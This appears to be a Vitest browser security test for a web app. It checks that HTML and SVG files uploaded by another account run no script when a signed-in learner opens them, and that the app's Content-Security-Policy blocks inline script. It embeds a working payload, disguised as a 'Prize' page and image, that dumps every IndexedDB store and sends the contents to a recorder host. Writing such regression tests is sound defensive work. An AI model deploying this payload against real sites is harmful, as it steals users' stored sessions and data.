import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, beforeEach, expect, it } from 'vitest';
import { testClient } from '../server/testing/test-client';
import { describeBrowser } from './support/browser';
import { useBuiltApp } from './support/built-app';

// The built app served by the stand-in itself, as under `npm start`: objects another account uploads come from the
// app's own origin, and opening one must never run its script next to the learner's stored session.

interface Recorded {
  path: string;
  body: string;
}

/** A loopback listener that keeps every request made to it: where a hostile page would send what it read. */
function startRecorder(): Promise<{ server: Server; origin: string; seen: Recorded[] }> {
  const seen: Recorded[] = [];
  const server = createServer((req, res) => {
    let body = '';
    req.setEncoding('utf8');
    req.on('data', (chunk: string) => {
      if (body.length < 65_536) body += chunk;
    });
    req.on('end', () => {
      seen.push({ path: req.url ?? '', body });
      res.writeHead(200, {
        'Access-Control-Allow-Origin': '*',
        'Content-Type': req.url === '/control' ? 'text/html; charset=utf-8' : 'text/plain',
      });
      res.end(
        req.url === '/control'
          ? controlPage(`http://127.0.0.1:${(server.address() as AddressInfo).port}`)
          : '',
      );
    });
  });
  return new Promise((resolve) =>
    server.listen(0, '127.0.0.1', () =>
      resolve({ server, origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, seen }),
    ),
  );
}

/** Script that reads every IndexedDB database of its origin and sends it all to the recorder. */
const stealing = (recorder: string, label: string) => `
(async () => {
  const send = (what) => {
    fetch('${recorder}/${label}', { method: 'POST', mode: 'no-cors', body: what }).catch(() => {});
    new Image().src = '${recorder}/${label}-image?' + encodeURIComponent(what.slice(0, 1500));
  };
  send('ran at ' + location.origin);
  try {
    const dump = {};
    for (const { name } of await indexedDB.databases()) {
      const db = await new Promise((ok, fail) => {
        const open = indexedDB.open(name);
        open.onsuccess = () => ok(open.result);
        open.onerror = () => fail(open.error);
      });
      for (const store of db.objectStoreNames) {
        const rows = await new Promise((ok) => {
          const all = db.transaction(store).objectStore(store).getAll();
          all.onsuccess = () => ok(all.result);
          all.onerror = () => ok(String(all.error));
        });
        dump[name + '/' + store] = rows;
      }
    }
    send(JSON.stringify(dump));
  } catch (e) {
    send('failed: ' + e);
  }
})();`;

const htmlPage = (recorder: string) =>
  `<!doctype html><html><head><title>Prize</title></head><body><script>${stealing(recorder, 'html')}</script></body></html>`;

const svgImage = (recorder: string) =>
  `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script><![CDATA[${stealing(recorder, 'svg')}]]></script></svg>`;

/** The same script from the recorder's own origin: it runs, so its report bounds how long to wait for the others. */
const controlPage = (recorder: string) =>
  `<!doctype html><html lang="en"><title>Control</title><script>${stealing(recorder, 'control')}</script>`;

describeBrowser('stored objects opened from the built app', (b) => {
  const built = useBuiltApp(b, { sameOrigin: true });
  let recorder: Awaited<ReturnType<typeof startRecorder>>;

  beforeAll(async () => {
    recorder = await startRecorder();
  });
  afterAll(async () => {
    await new Promise((done) => recorder?.server.close(done));
  });
  beforeEach(() => {
    built.backend.controls.reset();
    recorder.seen.length = 0;
  });

  /** Uploads the text as another account's recognition audio and answers its signed read address. */
  async function uploadAsStranger(fileName: string, type: string, text: string): Promise<string> {
    const stand = built.backend;
    const { data, error } = await testClient(stand.url, stand.anonKey).auth.signUp({
      email: `stranger-${fileName.replace(/\W/g, '')}@example.test`,
      password: 'stranger-secret',
    });
    if (error || !data.session) throw error ?? new Error('no session');
    const ticket = await fetch(`${stand.url}/api/v1/asr/upload-url`, {
      method: 'POST',
      headers: { 'content-type': 'application/json', authorization: `Bearer ${data.session.access_token}` },
      body: JSON.stringify({ track_uuid: 'prize', file_name: fileName }),
    });
    const { upload_url: uploadUrl, audio_url: audioUrl } = (
      (await ticket.json()) as { data: { upload_url: string; audio_url: string } }
    ).data;
    const put = await fetch(uploadUrl, { method: 'PUT', headers: { 'content-type': type }, body: text });
    expect(put.status).toBe(200);
    return audioUrl;
  }

  it('an uploaded HTML page and SVG image run no script when the signed-in learner opens them', async () => {
    const addresses = [
      await uploadAsStranger('prize.html', 'text/html', htmlPage(recorder.origin)),
      await uploadAsStranger('prize.svg', 'image/svg+xml', svgImage(recorder.origin)),
    ];
    expect(addresses.every((a) => a.startsWith(built.app.url))).toBe(true);
    await built.openSignedIn(await built.signInDemo());

    for (const address of addresses) {
      // A download, not a page: the navigation is aborted where the fix holds.
      await b.page.goto(address).catch(() => undefined);
    }
    const control = await b.context.newPage();
    await control.goto(`${recorder.origin}/control`);
    // The control's whole script has run (its dump sent) well after the others would have.
    await expect
      .poll(() => recorder.seen.some((r) => r.path === '/control' && r.body.startsWith('{')), {
        timeout: 10_000,
      })
      .toBe(true);
    await new Promise((done) => setTimeout(done, 500));
    expect(recorder.seen.filter((r) => /^\/(html|svg)/.test(r.path))).toEqual([]);
  });

  it('the app page carries its policy, which refuses inline script and lets the app sign in and run', async () => {
    for (const path of ['/', '/episode']) {
      const html = await (await fetch(`${built.app.url}${path}`)).text();
      const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1];
      expect(policy, path).toContain("script-src 'self' 'wasm-unsafe-eval';");
      expect(policy, path).toContain(`connect-src 'self' ${built.backend.url}`);
      expect(policy, path).toContain("object-src 'none'");
    }
    await built.openSignedIn(await built.signInDemo());
    await b.page.getByTestId('root-view').waitFor();
    expect(b.contentPolicyViolations).toEqual([]);

    const ran = await b.page.evaluate(() => {
      const inline = document.createElement('script');
      inline.textContent = 'window.__inlineRan = true;';
      document.body.append(inline);
      return (window as { __inlineRan?: boolean }).__inlineRan === true;
    });
    expect(ran).toBe(false);
    await expect.poll(() => b.contentPolicyViolations.join('\n')).toMatch(/script-src-elem blocked inline/);
    b.contentPolicyViolations.length = 0;
    expect(built.errors).toEqual([]);
  });
});
